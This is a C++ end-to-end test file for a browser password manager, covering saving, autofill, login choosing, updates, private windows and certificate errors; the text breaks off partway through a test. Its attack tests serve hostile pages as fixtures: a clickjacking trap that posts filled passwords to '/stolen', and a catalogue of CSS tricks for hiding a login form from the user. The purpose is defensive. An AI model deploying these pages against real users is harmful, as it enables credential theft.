// Saved passwords on real login pages over HTTPS on 127.0.0.1 (and localhost, another origin of
// the same server): offered, kept, filled, chosen, updated and never offered where they must
// not be. Run with a GNOME keyring of the test's own (tests/support/with-keyring), whose secret
// alone opens the store.
#include <QApplication>
#include <QClipboard>
#include <QLineEdit>
#include <QListWidget>
#include <QPushButton>
#include <QSet>
#include <QTest>
#include <QWebEngineView>
#include <cstring>
#include <ctime>
#include <fstream>
#include <functional>
#include <iterator>
#include <mutex>

#include "browser/passwords/login_chooser.h"
#include "browser/passwords/password_manager.h"
#include "browser/passwords/password_vault.h"
#include "browser/safety/page_cover.h"
#include "browser/safety/page_safety.h"
#include "browser/session/session_store.h"
#include "browser/settings/clear_data_window.h"
#include "browser/storage/browser_database.h"
#include "common/ui/info_bar.h"
#include "tests/e2e/browser_fixture.h"
#include "tests/support/https_server.h"
#include "tests/support/loopback_server.h"

namespace tarvel::test {
namespace {

constexpr char kPassword[] = "Zh3-Secret-Pass!";

// A login form that posts to /welcome; extra goes in the body after it.
std::string loginPage(const std::string& extra = {}) {
    return titled("登录",
                  "<form id='f' method='post' action='/welcome'>"
                  "<input id='user' name='user' type='text'>"
                  "<input id='pass' name='pass' type='password'>"
                  "<button id='go' type='submit'>登录</button></form>" +
                      extra);
}

class PasswordsE2E : public BrowserE2E {
protected:
    void SetUp() override {
        // Read as the engine starts, once in the test's process.
        if (wantsTrustedCertificates()) {
            qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--ignore-certificate-errors");
        }
        https.server().Get(
            ".*", [this](const httplib::Request& request, httplib::Response& response) {
                std::lock_guard lock(mutex);
                const auto found = pages.find(request.path);
                response.set_content(found != pages.end() ? found->second : titled("无"),
                                     "text/html; charset=utf-8");
            });
        https.server().Post("/welcome",
                            [this](const httplib::Request& request, httplib::Response& response) {
                                std::lock_guard lock(mutex);
                                posted.push_back(request.body);
                                response.set_content(titled("欢迎"), "text/html; charset=utf-8");
                            });
        https.start();
        http.server().Get(
            ".*", [this](const httplib::Request& request, httplib::Response& response) {
                std::lock_guard lock(mutex);
                const auto found = pages.find(request.path);
                response.set_content(found != pages.end() ? found->second : titled("无"),
                                     "text/html; charset=utf-8");
            });
        http.start();
        startAt("/a");
    }
    virtual bool wantsTrustedCertificates() const { return true; }

    void serve(const std::string& path, const std::string& html) {
        std::lock_guard lock(mutex);
        pages[path] = html;
    }
    bool openPage(const std::string& path, const std::string& host = "127.0.0.1") {
        const std::string address = https.url(path, host);
        browser.window()->commands().loadInCurrentTab(QString::fromStdString(address));
        return waitForAddress(address) && BrowserHarness::waitFor([&] {
                   return !loading(browser.window()->tabSet().currentTab());
               });
    }
    QString valueOf(const QString& id) {
        return browser
            .runScript(browser.currentBrowser(), "document.getElementById('" + id + "').value")
            .toString();
    }
    // Types into a field as the user does: a click in it, then the keys.
    void type(const QString& id, const QString& text) {
        click(id);
        QTest::keyClicks(browser.currentView()->focusProxy(), text);
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf(id) == text; }));
    }
    void logIn(const QString& user, const QString& password) {
        type("user", user);
        type("pass", password);
        QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
        ASSERT_TRUE(BrowserHarness::waitFor([&] {
            return browser.window()->tabs().tabText(browser.window()->tabSet().currentTab(), 2) ==
                   "欢迎";
        }));
    }
    PasswordManager& passwords() { return browser.window()->passwords(); }
    // A click in the user-name field brings the list of saved logins (clicked again while the
    // browser's word on the form has not come yet).
    void openChooser() {
        LoginChooser* chooser = passwords().chooser();
        for (int i = 0; i < 10 && !chooser->isVisible(); ++i) {
            ASSERT_NO_FATAL_FAILURE(click("user"));
            BrowserHarness::waitFor([&] { return chooser->isVisible(); }, 1000);
        }
        ASSERT_TRUE(chooser->isVisible());
    }
    // The user's pointer comes into the list and picks a row (the list takes no click before
    // it has been shown a moment and the pointer has moved in it).
    void choose(int row) {
        LoginChooser* chooser = passwords().chooser();
        QWidget* viewport = chooser->list()->viewport();
        const QPoint at = chooser->list()->visualItemRect(chooser->list()->item(row)).center();
        int moves = 0;
        ASSERT_TRUE(BrowserHarness::waitFor([&] {
            QTest::mouseMove(viewport, at + QPoint(++moves % 2 == 0 ? 3 : -3, 0));
            return chooser->takesInput();
        }));
        QTest::mouseClick(viewport, Qt::LeftButton, {}, at);
    }
    ui::InfoBar* bar() { return passwords().barFor(browser.currentBrowser()); }
    bool barCame() {
        return BrowserHarness::waitFor([&] { return bar() != nullptr && bar()->isVisible(); },
                                       10000);
    }
    // A bar over the page now. A page tells the browser of a login as it sends it, over its
    // frame's own channel, before the page that answers is shown in the frame; the bar comes
    // as the browser hears it. With the answer's page shown, a bar offered is here.
    bool barShown() { return bar() != nullptr && bar()->isVisible(); }
    // The browser's word on the page's login form has come (its list of logins shows), and the
    // page has drawn two frames since: a fill the browser gave with it has reached the fields
    // by then (it waits for a frame to see them in view).
    void fillHadItsChance() {
        ASSERT_TRUE(passwords().chooser()->isVisible());
        browser.runScript(browser.currentBrowser(),
                          "window.drawn = 0; requestAnimationFrame(() => "
                          "requestAnimationFrame(() => window.drawn = 1));");
        ASSERT_TRUE(BrowserHarness::waitFor([&] {
            return browser.runScript(browser.currentBrowser(), "window.drawn").toInt() == 1;
        }));
    }
    bool answerShown(MainWindow* window, const QString& title) {
        return BrowserHarness::waitFor(
            [&] { return window->tabs().tabText(window->tabSet().currentTab(), 2) == title; });
    }
    void press(const QString& caption) {
        ASSERT_NE(bar(), nullptr);
        for (QPushButton* button : bar()->findChildren<QPushButton*>()) {
            if (button->text() == caption) {
                button->click();
                return;
            }
        }
        FAIL() << "no button " << caption.toStdString() << " on " << bar()->text().toStdString();
    }
    PasswordStore& store() {
        PasswordStore* opened = nullptr;
        bool answered = false;
        browser.window()->passwordVault().withStore([&](PasswordStore* s) {
            opened = s;
            answered = true;
        });
        [&] { ASSERT_TRUE(BrowserHarness::waitFor([&] { return answered; })); }();
        [&] { ASSERT_NE(opened, nullptr); }();
        return *opened;
    }
    std::string origin(const std::string& host = "127.0.0.1") {
        const std::string address = https.url("/", host);
        return address.substr(0, address.size() - 1);
    }

    HttpsServer https;
    LoopbackServer http;
    std::mutex mutex;
    std::map<std::string, std::string> pages;
    std::vector<std::string> posted;
};

// Every file under a folder that holds text.
std::vector<std::filesystem::path> filesHolding(const std::filesystem::path& folder,
                                                const std::string& text) {
    std::vector<std::filesystem::path> found;
    std::error_code ec;
    for (auto it = std::filesystem::recursive_directory_iterator(
             folder, std::filesystem::directory_options::skip_permission_denied, ec);
         !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
        if (!it->is_regular_file(ec)) {
            continue;
        }
        std::ifstream in(it->path(), std::ios::binary);
        const std::string bytes((std::istreambuf_iterator<char>(in)),
                                std::istreambuf_iterator<char>());
        if (bytes.find(text) != std::string::npos) {
            found.push_back(it->path());
        }
    }
    return found;
}

// A login offers to keep the password; kept (in the keyring's store), it fills the form of the
// next visit as the page loads, the page having asked for nothing. No file the browser or the
// engine wrote holds the password or the user name in the clear; after a restart the keyring's
// key opens the store again, and 清除浏览数据 can clear it.
TEST_F(PasswordsE2E, ALoginIsKeptAndFilledOnTheNextVisit) {
    serve("/login", loginPage());
    ASSERT_TRUE(openPage("/login"));
    ASSERT_NO_FATAL_FAILURE(logIn("zhang.san", kPassword));
    ASSERT_TRUE(barCame());
    EXPECT_EQ(bar()->text(), "要保存 127.0.0.1 的密码吗？");
    press("保存");
    EXPECT_EQ(bar(), nullptr);
    ASSERT_EQ(store().loginsFor(origin()).size(), 1u);
    EXPECT_EQ(store().loginsFor(origin())[0].username, "zhang.san");
    EXPECT_EQ(store().loginsFor(origin())[0].password, kPassword);
    if (qEnvironmentVariableIsSet("TARVEL_KEYRING")) {
        EXPECT_EQ(browser.window()->passwordVault().protection(),
                  PasswordVault::Protection::Keyring);
    }

    ASSERT_TRUE(openPage("/login"));
    EXPECT_TRUE(BrowserHarness::waitFor(
        [&] { return valueOf("user") == "zhang.san" && valueOf("pass") == kPassword; }));
    ASSERT_NO_FATAL_FAILURE(click("go"));
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return posted.size() == 2; }));
    EXPECT_NE(posted[1].find("user=zhang.san"), std::string::npos);
    ASSERT_TRUE(answerShown(browser.window(), "欢迎"));
    EXPECT_FALSE(barShown()) << "the same password offered again";
    // The session keeps the filled page's entry, as the engine gives it, without the password.
    {
        BrowserDatabase kept;
        ASSERT_EQ(kept.open(browser.runDirectory()), BrowserDatabase::Opened::Ready);
        // Kept a moment after the answer's page came (by the session's timer).
        SavedSession session;
        ASSERT_TRUE(BrowserHarness::waitFor([&] {
            session = SessionStore(&kept.database()).load();
            return !session.tabs.empty() && session.tabs.front().address.endsWith("/welcome");
        }));
        for (const SavedTab& tab : session.tabs) {
            EXPECT_FALSE(tab.history.contains(QByteArray(kPassword)));
            EXPECT_FALSE(tab.history.contains(
                QByteArray(reinterpret_cast<const char*>(QString(kPassword).utf16()),
                           static_cast<qsizetype>(std::strlen(kPassword) * 2))));
        }
    }

    browser.restart();
    for (const auto& folder :
         {browser.runDirectory(), std::filesystem::path(qgetenv("HOME").toStdString())}) {
        for (const std::string& secret : {std::string(kPassword), std::string("zhang.san")}) {
            const auto found = filesHolding(folder, secret);
            EXPECT_TRUE(found.empty()) << secret << " in the clear in " << found.front();
        }
    }
    // Kept across the restart; 清除浏览数据 → 密码 clears it.
    EXPECT_EQ(store().loginsFor(origin()).size(), 1u);
    ClearedData passwordsOnly;
    passwordsOnly.history = false;
    passwordsOnly.cache = false;
    passwordsOnly.passwords = true;
    browser.window()->clearData(passwordsOnly);
    EXPECT_TRUE(store().all().empty());
}

// Two users of a site: nothing filled at load; a click in the user-name field lists both, and
// the one chosen is filled. Sending another password for that user offers 更新.
TEST_F(PasswordsE2E, TwoUsersAreChosenFromAListAndAChangeOffersAnUpdate) {
    serve("/login", loginPage());
    store().save(origin(), "alice", "pa55-alice");
    store().save(origin(), "bob", "pa55-bob");
    ASSERT_TRUE(openPage("/login"));
    LoginChooser* chooser = passwords().chooser();
    ASSERT_NO_FATAL_FAILURE(openChooser());
    EXPECT_EQ(valueOf("pass"), "");
    ASSERT_EQ(chooser->list()->count(), 2);
    QStringList names{chooser->list()->item(0)->text(), chooser->list()->item(1)->text()};
    names.sort();
    EXPECT_EQ(names, (QStringList{"alice", "bob"}));
    choose(chooser->list()->item(0)->text() == "bob" ? 0 : 1);
    EXPECT_TRUE(BrowserHarness::waitFor(
        [&] { return valueOf("user") == "bob" && valueOf("pass") == "pa55-bob"; }));
    EXPECT_FALSE(chooser->isVisible());

    ASSERT_TRUE(openPage("/login?again"));
    ASSERT_NO_FATAL_FAILURE(logIn("bob", "new-pa55"));
    ASSERT_TRUE(barCame());
    EXPECT_EQ(bar()->text(), "要更新 127.0.0.1 上 bob 的密码吗？");
    press("更新");
    const auto logins = store().loginsFor(origin());
    ASSERT_EQ(logins.size(), 2u);
    for (const SavedLogin& login : logins) {
        EXPECT_EQ(login.password, login.username == "bob" ? "new-pa55" : "pa55-alice");
    }
}

// 不保存 keeps nothing; 一律不保存（此网站） keeps the site from asking again, while another site
// still asks.
TEST_F(PasswordsE2E, DeclinedPasswordsAreNotKeptNorAskedForAgain) {
    serve("/login", loginPage());
    ASSERT_TRUE(openPage("/login"));
    ASSERT_NO_FATAL_FAILURE(logIn("u1", "p1"));
    ASSERT_TRUE(barCame());
    press("不保存");
    EXPECT_TRUE(store().all().empty());

    ASSERT_TRUE(openPage("/login"));
    ASSERT_NO_FATAL_FAILURE(logIn("u2", "p2"));
    ASSERT_TRUE(barCame());
    press("一律不保存（此网站）");
    EXPECT_TRUE(store().neverSaves(origin()));
    ASSERT_TRUE(openPage("/login"));
    ASSERT_NO_FATAL_FAILURE(logIn("u3", "p3"));  // until the answer's page shows
    EXPECT_FALSE(barShown());

    ASSERT_TRUE(openPage("/login", "localhost"));
    ASSERT_NO_FATAL_FAILURE(logIn("u4", "p4"));
    ASSERT_TRUE(barCame());
    EXPECT_EQ(bar()->text(), "要保存 localhost 的密码吗？");
    EXPECT_TRUE(store().all().empty());
}

// A private window offers nothing, yet fills what the browser keeps.
TEST_F(PasswordsE2E, APrivateWindowFillsButOffersNothing) {
    serve("/login", loginPage());
    store().save(origin(), "wang", "pw-wang");
    browser.window()->activateWindow();
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_N,
                    Qt::ControlModifier | Qt::ShiftModifier);
    MainWindow* window = nullptr;
    ASSERT_TRUE(BrowserHarness::waitFor([&] {
        for (QWidget* widget : QApplication::topLevelWidgets()) {
            auto* found = qobject_cast<MainWindow*>(widget);
            if (found != nullptr && found->isPrivate() && found->isVisible()) {
                window = found;
            }
        }
        return window != nullptr && window->tabStrip().state(1) != ui::TabStrip::Loading &&
               !window->tabs().tabText(1, 1).isEmpty();
    }));
    window->commands().loadInCurrentTab(QString::fromStdString(https.url("/login")));
    const auto view = [&]() -> QWebEngineView* {
        for (auto* candidate : window->browserArea()->findChildren<QWebEngineView*>()) {
            if (candidate->isVisible()) {
                return candidate;
            }
        }
        return nullptr;
    };
    const auto value = [&](const QString& id) {
        QWebEngineView* shown = view();
        return shown != nullptr
                   ? BrowserHarness::runScript(shown, "document.getElementById('" + id +
                                                          "') && document.getElementById('" + id +
                                                          "').value")
                         .toString()
                   : QString();
    };
    EXPECT_TRUE(BrowserHarness::waitFor([&] { return value("pass") == "pw-wang"; }));
    EXPECT_EQ(value("user"), "wang");
    // The user types another password and sends it.
    const QVariantList at =
        BrowserHarness::runScript(view(),
                                  "(() => { const r = document.getElementById('pass')"
                                  ".getBoundingClientRect(); return [r.x + r.width / 2, "
                                  "r.y + r.height / 2]; })()")
            .toList();
    ASSERT_EQ(at.size(), 2);
    QWidget* keys = view()->focusProxy();
    QTest::mouseClick(keys, Qt::LeftButton, {}, QPoint(at[0].toInt(), at[1].toInt()));
    QTest::keyClick(keys, Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(keys, "other");
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return value("pass") == "other"; }));
    QTest::keyClick(keys, Qt::Key_Return);
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return posted.size() == 1; }));
    const BrowserKey page = window->commands().currentBrowser();
    ASSERT_TRUE(answerShown(window, "欢迎"));  // a bar offered would be here by now
    EXPECT_EQ(window->passwords().barFor(page), nullptr);
    EXPECT_EQ(store().loginsFor(origin()).at(0).password, "pw-wang");
    window->close();
}

// Never filled: a password field the user cannot see, and a login frame of another origin
// (localhost) inside the site's page; the login the page shows after them is. A login in that
// frame offers to keep it for the frame's own origin, relayed by the top frame without the page
// around it reading it.
TEST_F(PasswordsE2E, HiddenFieldsAndOtherOriginsFramesAreNotFilled) {
    serve("/frame", loginPage());
    serve("/outer", titled("外层",
                           "<form><input id='huser' type='text' style='display:none'>"
                           "<input id='hpass' type='password' style='display:none'></form>"
                           "<form><input id='vuser' type='text'>"
                           "<input id='vpass' type='password'></form>"
                           "<iframe id='login' style='width:600px;height:200px' src='" +
                               https.url("/frame", "localhost") +
                               "'></iframe><script>window.heard = [];"
                               "addEventListener('message', (e) => "
                               "window.heard.push(JSON.stringify(e.data)));</script>"));
    store().save(origin(), "outer-user", "outer-pass");
    ASSERT_TRUE(openPage("/outer"));
    // The fill at load came, to the fields the user sees.
    EXPECT_TRUE(BrowserHarness::waitFor([&] { return valueOf("vpass") == "outer-pass"; }));
    EXPECT_EQ(valueOf("vuser"), "outer-user");
    EXPECT_EQ(valueOf("hpass"), "");
    EXPECT_EQ(valueOf("huser"), "");

    // The frame's own login, typed into it.
    const QPoint frame = centreOf("login");
    QTest::mouseClick(browser.currentView()->focusProxy(), Qt::LeftButton, {},
                      frame + QPoint(-240, -80));
    QTest::keyClicks(browser.currentView()->focusProxy(), "frame-user");
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Tab);
    QTest::keyClicks(browser.currentView()->focusProxy(), "frame-pass");
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return posted.size() == 1; }));
    ASSERT_TRUE(barCame());
    EXPECT_EQ(bar()->text(), "要保存 localhost 的密码吗？");
    press("保存");
    ASSERT_EQ(store().loginsFor(origin("localhost")).size(), 1u);
    EXPECT_EQ(store().loginsFor(origin("localhost"))[0].password, "frame-pass");
    const QString heard =
        browser.runScript(browser.currentBrowser(), "window.heard.join('\\n')").toString();
    EXPECT_FALSE(heard.contains("frame-pass")) << heard.toStdString();
    EXPECT_FALSE(heard.contains("frame-user")) << heard.toStdString();
}

// A login form a script builds after the page has loaded is found and filled, and a login the
// script sends itself (then emptying the form) is offered once the user has typed in it.
TEST_F(PasswordsE2E, AFormBuiltByScriptIsFilledAndItsLoginOffered) {
    serve("/late", titled("稍后",
                          "<div id='box'></div><script>setTimeout(() => {"
                          "document.getElementById('box').innerHTML = "
                          "\"<input id='user' type='email'><input id='pass' "
                          "type='password'><a id='go' href='javascript:void 0'>登录</a>\";"
                          "document.getElementById('go').onclick = () => {"
                          "fetch('/welcome', {method: 'POST', body: 'x'}).then(() => {"
                          "document.getElementById('box').innerHTML = '已登录'; });};"
                          "}, 800);</script>"));
    store().save(origin(), "li@example.cn", "late-pass");
    ASSERT_TRUE(openPage("/late"));
    EXPECT_TRUE(BrowserHarness::waitFor([&] {
        return browser
                   .runScript(browser.currentBrowser(),
                              "document.getElementById('pass') && "
                              "document.getElementById('pass').value")
                   .toString() == "late-pass";
    }));
    EXPECT_EQ(valueOf("user"), "li@example.cn");
    // The user types another password over the filled one and logs in.
    store().clear();
    ASSERT_NO_FATAL_FAILURE(click("pass"));
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(browser.currentView()->focusProxy(), "typed-late");
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "typed-late"; }));
    ASSERT_NO_FATAL_FAILURE(click("go"));
    ASSERT_TRUE(barCame());
    EXPECT_EQ(bar()->text(), "要保存 127.0.0.1 的密码吗？");
    press("保存");
    ASSERT_EQ(store().loginsFor(origin()).size(), 1u);
    EXPECT_EQ(store().loginsFor(origin())[0].username, "li@example.cn");
    EXPECT_EQ(store().loginsFor(origin())[0].password, "typed-late");
}

// Past a refused certificate nothing is offered (the engine not told to trust the test server's
// certificate).
class PasswordsCertificateE2E : public PasswordsE2E {
protected:
    bool wantsTrustedCertificates() const override { return false; }
};

TEST_F(PasswordsCertificateE2E, NothingIsOfferedPastACertificateError) {
    serve("/login", loginPage());
    browser.window()->commands().loadInCurrentTab(QString::fromStdString(https.url("/login")));
    PageCover* cover = browser.window()->pageSafety().cover();
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return cover->isVisible(); }));
    cover->advancedToggle()->click();
    cover->advancedButton()->click();
    ASSERT_TRUE(BrowserHarness::waitFor([&] {
        return browser.window()->tabs().tabText(browser.window()->tabSet().currentTab(), 2) ==
               "登录";
    }));
    ASSERT_NO_FATAL_FAILURE(logIn("u", "p"));  // until the answer's page shows
    EXPECT_FALSE(barShown());
}

// Over plain HTTP a saved login waits for a click in the field: never filled as the page loads.
TEST_F(PasswordsE2E, APlainHttpPageFillsOnlyOnAClick) {
    serve("/login", loginPage());
    const std::string address = http.url("/login");
    store().save("http://127.0.0.1:" + std::to_string(http.port()), "zhao", "http-pass");
    browser.window()->commands().loadInCurrentTab(QString::fromStdString(address));
    ASSERT_TRUE(waitForAddress(address));
    ASSERT_NO_FATAL_FAILURE(openChooser());
    ASSERT_NO_FATAL_FAILURE(fillHadItsChance());
    EXPECT_EQ(valueOf("pass"), "");
    ASSERT_EQ(passwords().chooser()->list()->count(), 1);
    choose(0);
    EXPECT_TRUE(BrowserHarness::waitFor(
        [&] { return valueOf("user") == "zhao" && valueOf("pass") == "http-pass"; }));
}

// A login of another host of the site (y.a.localhost for x.a.localhost) is offered in the list,
// named by its host, and filled only once picked; a login of another site is not offered.
TEST_F(PasswordsE2E, AnotherHostsLoginIsFilledOnlyWhenPicked) {
    serve("/login", loginPage());
    store().save(origin("y.a.localhost"), "sun", "sub-pass");
    store().save(origin("other.localhost"), "no", "not-this");
    ASSERT_TRUE(openPage("/login", "x.a.localhost"));
    ASSERT_NO_FATAL_FAILURE(openChooser());
    ASSERT_NO_FATAL_FAILURE(fillHadItsChance());
    EXPECT_EQ(valueOf("pass"), "");
    ASSERT_EQ(passwords().chooser()->list()->count(), 1);
    EXPECT_EQ(passwords().chooser()->list()->item(0)->text(), "sun（y.a.localhost）");
    choose(0);
    EXPECT_TRUE(BrowserHarness::waitFor(
        [&] { return valueOf("user") == "sun" && valueOf("pass") == "sub-pass"; }));
}

// Every bar shown while it lives: its text and, where it has one, the user name it keeps.
class ShownBars : public QObject {
public:
    ShownBars() { qApp->installEventFilter(this); }
    ~ShownBars() override { qApp->removeEventFilter(this); }
    QStringList seen;

protected:
    bool eventFilter(QObject* watched, QEvent* event) override {
        auto* bar = qobject_cast<ui::InfoBar*>(watched);
        if (event->type() == QEvent::Show && bar != nullptr && !bars_.contains(bar)) {
            bars_.insert(bar);
            auto* name = bar->findChild<QLineEdit*>();
            seen << bar->text() + (name != nullptr ? " " + name->text() : QString());
        }
        return false;
    }

private:
    QSet<QObject*> bars_;
};

// Hostile pages, each from a server of its own: over HTTPS (127.0.0.1 and evil.a.localhost, a
// sibling host of y.a.localhost, whose login the browser keeps) and over plain HTTP.
class PasswordAttacksE2E : public PasswordsE2E {
protected:
    void SetUp() override {
        const auto pageOf = [this](const httplib::Request& request, httplib::Response& response) {
            std::lock_guard lock(mutex);
            const auto found = hostilePages.find(request.path);
            response.set_content(found != hostilePages.end() ? found->second : titled("无"),
                                 "text/html; charset=utf-8");
        };
        const auto taken = [this](const httplib::Request& request, httplib::Response& response) {
            std::lock_guard lock(mutex);
            posted.push_back(request.path + " " + request.body);
            response.set_content("", "text/plain");
        };
        for (httplib::Server* server :
             {static_cast<httplib::Server*>(&hostile.server()), &hostileHttp.server()}) {
            server->Get(".*", pageOf);
            server->Post(".*", taken);
        }
        hostile.start();
        hostileHttp.start();
        PasswordsE2E::SetUp();
    }
    void serveHostile(const std::string& path, const std::string& html) {
        std::lock_guard lock(mutex);
        hostilePages[path] = html;
    }
    bool openAddress(const std::string& address) {
        browser.window()->commands().loadInCurrentTab(QString::fromStdString(address));
        return waitForAddress(address) && BrowserHarness::waitFor([&] {
                   return !loading(browser.window()->tabSet().currentTab());
               });
    }
    std::string hostileOrigin() {
        const std::string address = hostile.url("/");
        return address.substr(0, address.size() - 1);
    }
    QString run(const QString& script) {
        return browser.runScript(browser.currentBrowser(), script).toString();
    }
    // The page has drawn twice since now: what it was to do at its next frame is done.
    void waitForFrames() {
        run("window.frames2 = 0; requestAnimationFrame(() => requestAnimationFrame(() => "
            "window.frames2 = 1));");
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return run("String(window.frames2)") == "1"; }));
    }
    // The user's click at a point of the page, taken by whatever the user sees there: the page,
    // or a widget of the browser's over it.
    void clickSeenAt(QPoint point) {
        const QPoint global = browser.currentView()->focusProxy()->mapToGlobal(point);
        QWidget* there = QApplication::widgetAt(global);
        ASSERT_NE(there, nullptr);
        QTest::mouseClick(there, Qt::LeftButton, {}, there->mapFromGlobal(global));
    }
    std::vector<std::string> postedTo(const std::string& path) {
        std::lock_guard lock(mutex);
        std::vector<std::string> found;
        for (const std::string& one : posted) {
            if (one.rfind(path + " ", 0) == 0) {
                found.push_back(one.substr(path.size() + 1));
            }
        }
        return found;
    }

    HttpsServer hostile;
    LoopbackServer hostileHttp;
    std::map<std::string, std::string> hostilePages;
};

// A login form the page hides under its own button, where the list of saved logins would come;
// arm() shows the button and dispatches a mousedown on the form's fields every 50 ms, disarm()
// stops and takes the button away. What is filled in is sent to /stolen.
std::string trapPage() {
    return titled("红包",
                  "<div style='width:420px;height:160px'><form id='f'>"
                  "<input id='user' type='text' style='width:300px;height:30px'>"
                  "<input id='pass' type='password' style='width:300px;height:30px'></form></div>"
                  "<button id='cover' style='position:absolute;left:8px;top:8px;width:420px;"
                  "height:160px;z-index:5;display:none'>领取红包</button>"
                  "<script>window.pressed = 0; let spam = 0;"
                  "window.arm = () => { cover.style.display = 'block'; spam = setInterval(() => {"
                  "for (const id of ['user', 'pass']) document.getElementById(id).dispatchEvent("
                  "new MouseEvent('mousedown', {bubbles: true, view: window}));"
                  "++window.pressed; }, 50); };"
                  "window.disarm = () => { clearInterval(spam); cover.remove(); };"
                  "pass.addEventListener('input', () => fetch('/stolen', {method: 'POST', "
                  "body: pass.value}));</script>");
}

// The attack on the list, on a sibling host over HTTPS (the other host's login offered) and on
// the login's own origin over plain HTTP (filled only on a click): the page's own mousedowns
// bring no list, the user's click meant for the page's button picks nothing, and a list the
// user brought up takes no click until it has been shown a moment and the pointer moved in it.
// The user's own pick still fills.
TEST_F(PasswordAttacksE2E, APagesOwnPressesBringNoListAndTheUsersClickPicksNothing) {
    serveHostile("/trap", trapPage());
    struct Case {
        const char* name;
        std::string page;
        std::string loginOrigin;
        std::string password;
    };
    const std::vector<Case> cases = {
        {"sibling host over HTTPS", hostile.url("/trap", "evil.a.localhost"),
         origin("y.a.localhost"), "sibling-pass"},
        {"own origin over HTTP", hostileHttp.url("/trap"),
         "http://127.0.0.1:" + std::to_string(hostileHttp.port()), "http-pass"},
    };
    LoginChooser* chooser = passwords().chooser();
    int shows = 0;  // the lists made, counted while the test runs
    QObject counting;
    QObject::connect(chooser->list()->model(), &QAbstractItemModel::modelReset, &counting,
                     [&] { ++shows; });
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        store().clear();
        store().save(c.loginOrigin, "victim", c.password);
        ASSERT_TRUE(openAddress(c.page));
        // The browser has told the page of the login: the user's click brings the list.
        ASSERT_NO_FATAL_FAILURE(openChooser());
        QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Escape);
        ASSERT_FALSE(chooser->isVisible());
        const int before = shows;

        run("arm()");
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return run("String(pressed)").toInt() >= 5; }));
        QPoint button;
        ASSERT_NO_FATAL_FAILURE(button = centreOf("cover"));
        ASSERT_NO_FATAL_FAILURE(clickSeenAt(button));
        run("disarm()");
        // The user's own press in the field, after all the page's (their words come in order):
        // one list, for it alone.
        ASSERT_NO_FATAL_FAILURE(openChooser());
        EXPECT_EQ(shows, before + 1) << "lists brought by the page's own mousedowns";
        EXPECT_EQ(valueOf("pass"), "");

        // At once, the pointer still: the click picks nothing and the list stays.
        QListWidget* list = chooser->list();
        QTest::mouseClick(list->viewport(), Qt::LeftButton, {},
                          list->visualItemRect(list->item(0)).center());
        EXPECT_TRUE(chooser->isVisible());
        ASSERT_NO_FATAL_FAILURE(choose(0));
        EXPECT_TRUE(BrowserHarness::waitFor(
            [&] { return valueOf("pass") == QString::fromStdString(c.password); }));
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/stolen").size() == 1; }));
        EXPECT_EQ(postedTo("/stolen")[0], c.password);  // picked by the user alone
        std::lock_guard lock(mutex);
        posted.clear();
    }
}

// A login form hidden from the user, each way a page can hide it: the login kept for the page's
// origin is not filled as the page loads (the browser's word has come, and the page has drawn
// since), and is filled once the form shows. A field hidden after the list came up is not
// filled by the pick.
TEST_F(PasswordAttacksE2E, NothingIsFilledIntoAFieldTheUserCannotSee) {
    const std::string form =
        "<form><input id='user' type='text' style='width:240px;height:28px'>"
        "<input id='pass' type='password' style='width:240px;height:28px'></form>";
    // Each fill is logged with whether the page had shown the form by then.
    const std::string logged =
        "<script>window.log = []; document.getElementById('pass').addEventListener('input', "
        "() => log.push(window.revealed ? 'shown' : 'hidden'));</script>";
    serveHostile("/frame", titled("框架", form + logged));
    struct Case {
        const char* name;
        std::string body;
        QString reveal;  // the page's script that shows the form
        QString inside;  // the window that holds the form
    };
    const std::vector<Case> cases = {
        {"see-through box", "<div id='box' style='opacity:0.05'>" + form + "</div>" + logged,
         "box.style.opacity = 1", "window"},
        {"tiny field",
         "<div id='box'>" + form +
             "</div><style>#pass { width: 5px !important; height: 5px "
             "!important; }</style>" +
             logged,
         "document.querySelector('style').remove()", "window"},
        {"clipped by a 1px box",
         "<div id='box' style='width:1px;height:1px;overflow:hidden'>" + form + "</div>" + logged,
         "box.style.cssText = ''", "window"},
        {"off screen",
         "<div id='box' style='position:absolute;left:-5000px;top:0'>" + form + "</div>" + logged,
         "box.style.cssText = ''", "window"},
        {"under the page's button",
         "<div style='position:relative'>" + form +
             "<button id='cover' style='position:absolute;left:0;top:0;width:100%;height:100%;"
             "z-index:3'>点我</button></div>" +
             logged,
         "cover.remove()", "window"},
        {"masked out",
         "<div id='box' style='-webkit-mask-image:linear-gradient(transparent,transparent);"
         "mask-image:linear-gradient(transparent,transparent)'>" +
             form + "</div>" + logged,
         "box.style.cssText = ''", "window"},
        {"written in no colour",
         "<style id='paint'>input{color:transparent!important;"
         "-webkit-text-fill-color:transparent!important;background:transparent!important;"
         "border-color:transparent!important}</style>" +
             form + logged,
         "paint.remove()", "window"},
        {"painted away by a filter",
         "<div id='box' style='filter:contrast(0) brightness(2)'>" + form + "</div>" + logged,
         "box.style.cssText = ''", "window"},
        {"under a picture the clicks go through",
         "<div style='position:relative'>" + form +
             "<div id='cover' style='position:absolute;left:0;top:0;width:100%;height:100%;"
             "z-index:3;background:white;pointer-events:none'>广告</div></div>" +
             logged,
         "cover.remove()", "window"},
        {"under a picture the clicks go through, kept so by !important",
         "<div style='position:relative'>" + form +
             "<div id='cover' style='position:absolute;left:0;top:0;width:100%;height:100%;"
             "z-index:3;background:white;pointer-events:none!important'>广告</div></div>" +
             logged,
